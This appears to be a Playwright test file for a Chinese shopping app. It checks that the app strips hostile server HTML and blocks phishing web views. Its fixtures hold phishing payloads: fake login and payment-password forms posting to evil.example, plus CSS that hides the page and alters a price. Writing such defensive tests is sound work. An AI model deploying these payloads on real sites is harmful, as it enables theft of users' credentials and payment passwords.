// Hostile server answers and hostile addresses: server HTML that tries to pose as the app (a password
// form, a full-screen layer, a page-wide style sheet), web views from outside input, and an order page
// that never loads. Screenshots go to /tmp/hostile-*.png.
import type { Page, Route } from '@playwright/test'
import { expect, test } from './support/fixtures'
import { loginAs, ownSession } from './support/session'

const ON_SALE = 101
const DETAIL = `**/api/box/collection/ProductDetail/ids/${ON_SALE}*`
const LIKE = '**/api/user_collection/user_collection/*like*'

// Everything a story has been seen to carry to take the screen over.
const HOSTILE_STORY =
  '<p><strong>星河序章</strong> 的故事</p>' +
  '<style>.buy-bar__amount::after{content:".01"} body{display:none}</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background-color:#fff" data-testid="fake-login">' +
  '<form action="https://evil.example/steal"><input name="mobile" placeholder="请输入手机号">' +
  '<input type="password" placeholder="请输入密码"><button>登录</button></form></div>' +
  '<a href="https://example.org/more" target="_top" data-testid="story-link">更多</a>' +
  '<a href="/#/pages/my/my">我的</a>'

const HOSTILE_MSG =
  '<p>请验证支付密码</p><form action="https://evil.example/pay">' +
  '<input placeholder="请输入支付密码"><button>提交</button></form>'

async function withStory(route: Route, story: string): Promise<void> {
  const answer = await route.fetch()
  const body = await answer.json()
  body.data.introduce_image = story
  await route.fulfill({ response: answer, json: body })
}

/** Tabs the app opens outside; their outside pages answer from here (no network in tests). */
function watchPopups(page: Page): Page[] {
  const popups: Page[] = []
  void page
    .context()
    .route('https://example.org/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<h1>outside</h1>' }),
    )
  page.context().on('page', (popup) => popups.push(popup))
  return popups
}

async function shot(page: Page, name: string): Promise<void> {
  await page.screenshot({ path: `/tmp/hostile-${name}.png` })
}

test.describe('server HTML', () => {
  test('a hostile story and a hostile 301 message show formatting only and leave the buy bar as it was', async ({
    page,
    expectNoErrors,
  }) => {
    await ownSession(page, 'hostile')
    await loginAs(page, '13800000001')
    await page.route(DETAIL, (route) => withStory(route, HOSTILE_STORY))
    await page.route(LIKE, (route) =>
      route.fulfill({ json: { code: 301, msg: HOSTILE_MSG, uripath: '/pages/my/my', data: null } }),
    )
    const popups = watchPopups(page)

    await page.goto(`/#/pages/product/collection?id=${ON_SALE}`)
    const story = page.getByTestId('collection-story')
    await expect(story.locator('strong')).toHaveText('星河序章')
    // No control, no style sheet, nothing fixed over the screen; the buy bar reads its own price.
    await expect(story.locator('form, input, button, style')).toHaveCount(0)
    await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0)
    const placed = await story.evaluate((root) =>
      [...root.querySelectorAll('*')].map((node) => getComputedStyle(node).position),
    )
    expect(placed.filter((position) => position !== 'static')).toEqual([])
    await expect(page.getByTestId('buy-bar-price')).toHaveText('19.90')
    expect(
      await page.getByTestId('buy-bar-price').evaluate((el) => getComputedStyle(el, '::after').content),
    ).toMatch(/^(none|normal)$/)
    await expect(page.getByTestId('buy-bar-button')).toBeVisible()
    await shot(page, 'story')

    // A kept link opens outside; the app's window stays where it is. A dropped one leads nowhere.
    await story.getByTestId('story-link').click()
    await expect.poll(() => popups.map((p) => p.url())).toEqual(['https://example.org/more'])
    await story.getByText('我的').click()
    await expect(page).toHaveURL(new RegExp(`#/pages/product/collection\\?id=${ON_SALE}$`))

    // The 301 message: its text in the "提示" dialog, without a field or a button of its own.
    await page.getByTestId('product-heart').click()
    const dialog = page.locator('.w-toast').filter({ hasText: '请验证支付密码' })
    await expect(dialog).toBeVisible()
    await expect(dialog.locator('.w-toast__title')).toHaveText('提示')
    await expect(dialog.locator('.w-toast__content').locator('form, input, button')).toHaveCount(0)
    await expect(page.getByPlaceholder('请输入支付密码')).toHaveCount(0)
    await shot(page, 'dialog')
    await dialog.locator('.w-toast__cancel').click()
    await expect(dialog).toBeHidden()
    await expect(page.getByTestId('buy-bar-price')).toHaveText('19.90')
    await expectNoErrors()
  })
})

test.describe('web views from outside input', () => {
  const PHISH = 'https://example.org/phish'

  test.beforeEach(async ({ page }) => {
    await ownSession(page, 'hostile')
  })

  for (const [label, address] of [
    [
      'a deep link',
      '/?launch=' +
        encodeURIComponent(
          'kolvu://toPage=' + encodeURIComponent(`/pages/webview/webview?url=${encodeURIComponent(PHISH)}`),
        ),
    ],
    ['the address bar', `/#/pages/webview/webview?url=${encodeURIComponent(PHISH)}`],
    ['the address bar, full screen', `/#/pages/webview/custom?url=${encodeURIComponent(PHISH)}`],
  ] as const) {
    test(`${label} shows the host and the way outside, not a frame`, async ({ page, expectNoErrors }) => {
      const popups = watchPopups(page)
      await page.goto(address)
      const outside = page.getByTestId('web-frame-outside')
      await expect(outside).toBeVisible()
      await expect(outside.getByTestId('web-frame-host')).toHaveText('example.org')
      await expect(page.locator('iframe')).toHaveCount(0)
      expect(popups).toEqual([])
      await shot(page, `webview-${label.replace(/\W+/g, '-')}`)
      await page.getByTestId('web-frame-open').click()
      await expect.poll(() => popups.map((p) => p.url())).toEqual([PHISH])
      await expectNoErrors()
    })
  }

  test("the app's own pages on the API host are framed without their origin", async ({
    page,
    baseURL,
    expectNoErrors,
  }) => {
    await page.goto(`/#/pages/webview/webview?url=${encodeURIComponent(`${baseURL}/index/index/agreement`)}`)
    const frame = page.locator('iframe.web-frame__view')
    await expect(frame).toHaveAttribute('sandbox', /allow-scripts/)
    await expect(frame).not.toHaveAttribute('sandbox', /allow-same-origin/)
    await expect(page.frameLocator('iframe').getByRole('heading', { name: '用户隐私协议' })).toBeVisible()
    await expect(page.getByTestId('web-frame-host')).toHaveText(new URL(baseURL!).host)
    // The framed page has no origin of its own: the app's storage is out of its reach.
    const reach = await page
      .frameLocator('iframe')
      .locator('body')
      .evaluate(() => {
        try {
          return typeof window.localStorage.getItem('token')
        } catch {
          return 'refused'
        }
      })
    expect(reach).toBe('refused')
    await expectNoErrors()
  })
})

test.describe('order pages that cannot load', () => {
  for (const path of [
    'collection/detail/airdrop?id=abc',
    'collection/detail/lottery?id=abc',
    'collection/detail/openBox',
    'collection/detail/compound?id=',
    'goods/detail/airdrop?id=abc',
  ]) {
    test(`/pages/order/${path} shows its failure and its way back`, async ({ page, expectNoErrors }) => {
      await ownSession(page, 'hostile')
      await loginAs(page, '13800000001')
      await page.goto(`/#/pages/order/${path}`)
      await expect(page.getByTestId('order-status')).toHaveText('订单加载失败')
      await expect(page.getByTestId('order-failed')).toBeVisible()
      await expect(page.getByTestId('order-step')).toHaveCount(0)
      await expect(page.getByTestId('order-icon')).toHaveCount(0)
      await expect(page.getByText('转入成功')).toHaveCount(0)
      if (path.startsWith('collection/detail/airdrop')) await shot(page, 'order-failed')
      await page.getByTestId('order-back').click()
      await expect(page).toHaveURL(/#\/pages\/index\/index$/)
      await expectNoErrors()
    })
  }
})

test.describe('return links inside the web view', () => {
  // A provider page framed with its origin that sends its return link inside the frame.
  test('a launch link loaded in a sandboxed frame of the app is handed to the top window', async ({
    page,
    expectNoErrors,
  }) => {
    await ownSession(page, 'hostile')
    await page.goto('/#/e2e/alpha')
    const link = 'kolvu://toPage=' + encodeURIComponent('/e2e/beta?n=9')
    await page.evaluate(
      (src) => {
        const frame = document.createElement('iframe')
        frame.setAttribute(
          'sandbox',
          'allow-scripts allow-forms allow-popups allow-top-navigation-by-user-activation allow-same-origin',
        )
        frame.src = src
        document.body.appendChild(frame)
      },
      `/?launch=${encodeURIComponent(link)}`,
    )
    await expect(page).toHaveURL(/#\/e2e\/beta\?n=9$/)
    await expect(page.locator('iframe')).toHaveCount(0)
    await expectNoErrors()
  })
})
